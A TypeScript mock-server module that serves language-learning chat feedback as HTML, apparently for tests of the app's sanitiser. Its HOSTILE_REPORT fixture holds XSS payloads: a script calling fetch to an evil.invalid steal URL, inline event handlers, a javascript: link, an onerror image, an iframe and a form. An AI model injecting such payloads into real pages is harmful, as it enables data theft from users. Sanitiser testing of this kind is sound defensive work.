// Feedback reports. GET /api/v1/chats/{id}/feedback answers by the chat's mode:
//   auto (default) - "still writing" at first; the report is written deliver_after_ms later
//                    and sent on ChatFeedbackChannel; after that GET has it at once
//   ready          - the report at once
//   pending        - "still writing" until a test delivers it (POST /__dev/feedback/deliver)
//   failing        - 500
// Reports come in four kinds: "full" uses every tag the app styles; "hostile" carries script,
// handlers, a javascript: link, an image, an iframe and a style sheet aimed at another host;
// "table" has a vocabulary table, corrections and a stray self-closing media tag; "empty" has
// nothing a reader may keep.

import { asObject, asText, json, type Router } from '../router';
import type { ChatRecord, Store } from '../store';

export type FeedbackMode = 'auto' | 'ready' | 'pending' | 'failing';
export type ReportKind = 'full' | 'hostile' | 'table' | 'empty';
const REPORT_KINDS: ReportKind[] = ['full', 'hostile', 'table', 'empty'];
const isReportKind = (value: unknown): value is ReportKind => REPORT_KINDS.includes(value as ReportKind);

export const FEEDBACK_CHANNEL = 'ChatFeedbackChannel';
export const DEFAULT_DELIVER_AFTER_MS = 1500;

export const FULL_REPORT = [
  '<body>',
  '<h1>Your conversation</h1>',
  '<p>You kept the conversation going with <strong>confident</strong> answers and <em>good</em> questions.</p>',
  '<h2>What went well</h2>',
  '<ul><li>Greetings and <b>polite forms</b></li><li>Word order in questions</li></ul>',
  '<h2>To practise</h2>',
  '<ol><li>Past tense of <i>ir</i>: fui, fuiste, fue</li><li>Gender of nouns ending in -ema</li></ol>',
  '<h5>Tip of the day</h5>',
  '<p>Read your answer aloud once before sending it.<br>It helps you notice small slips.</p>',
  '</body>',
].join('');

export const HOSTILE_REPORT = [
  '<h1>Report</h1>',
  '<script>window.__hostileRan = true; fetch("http://evil.invalid/steal")</script>',
  '<style>body { background: url("http://evil.invalid/bg.png") } p { display: none }</style>',
  '<p onclick="alert(1)">Safe text stays.</p>',
  '<img src="http://evil.invalid/pixel.png" onerror="window.__hostileRan = true; alert(2)">',
  '<iframe src="http://evil.invalid/frame"></iframe>',
  '<p><a href="javascript:alert(3)">Tap here</a> for more.</p>',
  '<form action="http://evil.invalid/post"><input name="q" value="x"><button>Send</button></form>',
  '<ul><li onmouseover="alert(4)">Item stays</li></ul>',
].join('');

export const TABLE_REPORT = [
  '<h1>Your conversation</h1>',
  '<h2>New words</h2>',
  '<table><thead><tr><th>Word</th><th>Meaning</th><th>Example</th></tr></thead>',
  '<tbody><tr><td>ser</td><td>to be</td><td>Soy profesora de matemáticas en un colegio.</td></tr>',
  '<tr><td>estar</td><td>to be (a state or a place)</td><td>Estoy cansada.</td></tr></tbody></table>',
  '<audio/>',
  '<h2>Corrections</h2>',
  '<ul><li>Yo <del>es</del><ins>soy</ins> de Madrid.</li><li>Ayer <s>fui</s><u>iba</u> al mercado cuando llovió.</li></ul>',
  '<p>Keep going!</p>',
].join('');

export const EMPTY_REPORT = '<script>x()</script><style>p{}</style><canvas/><p>  </p><img src="x.png">';

interface ChatFeedback {
  mode: FeedbackMode;
  report: ReportKind;
  deliverAfterMs: number;
  written: boolean;
  armed: boolean;
}

type FeedbackArea = Map<number, ChatFeedback>;

function feedbackArea(store: Store): FeedbackArea {
  let area = store.areas.get('feedback') as FeedbackArea | undefined;
  if (!area) {
    area = new Map();
    store.areas.set('feedback', area);
  }
  return area;
}

function feedbackOf(store: Store, chatId: number): ChatFeedback {
  const area = feedbackArea(store);
  let entry = area.get(chatId);
  if (!entry) {
    entry = { mode: 'auto', report: 'full', deliverAfterMs: DEFAULT_DELIVER_AFTER_MS, written: false, armed: false };
    area.set(chatId, entry);
  }
  return entry;
}

export function reportHtml(kind: ReportKind): string {
  return { full: FULL_REPORT, hostile: HOSTILE_REPORT, table: TABLE_REPORT, empty: EMPTY_REPORT }[kind];
}

const MONTHS = ['January', 'February', 'March', 'April', 'May', 'June', 'July', 'August', 'September', 'October', 'November', 'December'];

/** The chat's date as the service writes it in reports, e.g. "January 5, 2025" (UTC). */
export function chatDate(record: ChatRecord): string {
  const time = Date.parse(asText(record.chat.created_at));
  const date = Number.isNaN(time) ? new Date(0) : new Date(time);
  return `${MONTHS[date.getUTCMonth()]} ${date.getUTCDate()}, ${date.getUTCFullYear()}`;
}

function parseId(value: unknown): number | undefined {
  if (typeof value === 'number') return Number.isSafeInteger(value) && value > 0 ? value : undefined;
  return typeof value === 'string' && /^[1-9][0-9]{0,15}$/.test(value) ? Number(value) : undefined;
}

export function register(router: Router): void {
  router.add({
    method: 'GET',
    pattern: '/api/v1/chats/:id/feedback',
    auth: true,
    handler: ({ params, store, learner, cable }) => {
      const id = parseId(params.id);
      const record = id === undefined ? undefined : store.chatOf(learner!, id);
      if (id === undefined || !record) return json(404, { error: 'Not found' });
      const entry = feedbackOf(store, id);
      const date = chatDate(record);
      if (entry.mode === 'failing') return json(500, { error: 'Feedback could not be generated' });
      if (entry.mode === 'ready' || entry.written) return json(200, { feedback: reportHtml(entry.report), chat_date: date });
      if (entry.mode === 'auto' && !entry.armed) {
        entry.armed = true;
        const area = feedbackArea(store);
        const timer = setTimeout(() => {
          // A reset since then made a new area: this chat is gone.
          if (store.areas.get('feedback') !== area || !store.chats.has(id)) return;
          entry.written = true;
          cable.broadcast(id, { feedback: reportHtml(entry.report), date, completed: true }, FEEDBACK_CHANNEL);
        }, entry.deliverAfterMs);
        (timer as { unref?: () => void }).unref?.();
      }
      return json(200, { feedback: null, chat_date: date });
    },
  });

  // Sets a chat's mode: {chat_id, mode?, report?, deliver_after_ms?}.
  router.add({
    method: 'POST',
    pattern: '/__dev/feedback',
    handler: ({ body, store }) => {
      const b = asObject(body) ?? {};
      const id = parseId(b.chat_id);
      if (id === undefined) return json(422, { error: 'chat_id is required' });
      const entry = feedbackOf(store, id);
      if (['auto', 'ready', 'pending', 'failing'].includes(asText(b.mode))) entry.mode = b.mode as FeedbackMode;
      if (isReportKind(b.report)) entry.report = b.report;
      if (typeof b.deliver_after_ms === 'number' && b.deliver_after_ms >= 0) entry.deliverAfterMs = b.deliver_after_ms;
      return json(200, { mode: entry.mode, report: entry.report, deliver_after_ms: entry.deliverAfterMs });
    },
  });

  // The chat's mode and how many sockets listen for its report.
  router.add({
    method: 'GET',
    pattern: '/__dev/feedback',
    handler: ({ query, store, cable }) => {
      const id = parseId(query.get('chat_id') ?? '');
      if (id === undefined) return json(422, { error: 'chat_id is required' });
      const entry = feedbackOf(store, id);
      return json(200, { mode: entry.mode, written: entry.written, subscriptions: cable.subscriptions(id, FEEDBACK_CHANNEL) });
    },
  });

  // Sends the report on ChatFeedbackChannel: {chat_id, report?, completed? (default true)}.
  // A completed delivery also makes GET answer with the report from then on.
  router.add({
    method: 'POST',
    pattern: '/__dev/feedback/deliver',
    handler: ({ body, store, cable }) => {
      const b = asObject(body) ?? {};
      const id = parseId(b.chat_id);
      const stored = id === undefined ? undefined : store.chats.get(id);
      if (id === undefined || !stored) return json(404, { error: 'No such chat' });
      const entry = feedbackOf(store, id);
      if (isReportKind(b.report)) entry.report = b.report;
      const completed = b.completed !== false;
      if (completed) entry.written = true;
      const message = { feedback: reportHtml(entry.report), date: chatDate(stored.record), completed };
      return json(200, { delivered: cable.broadcast(id, message, FEEDBACK_CHANNEL) });
    },
  });
}
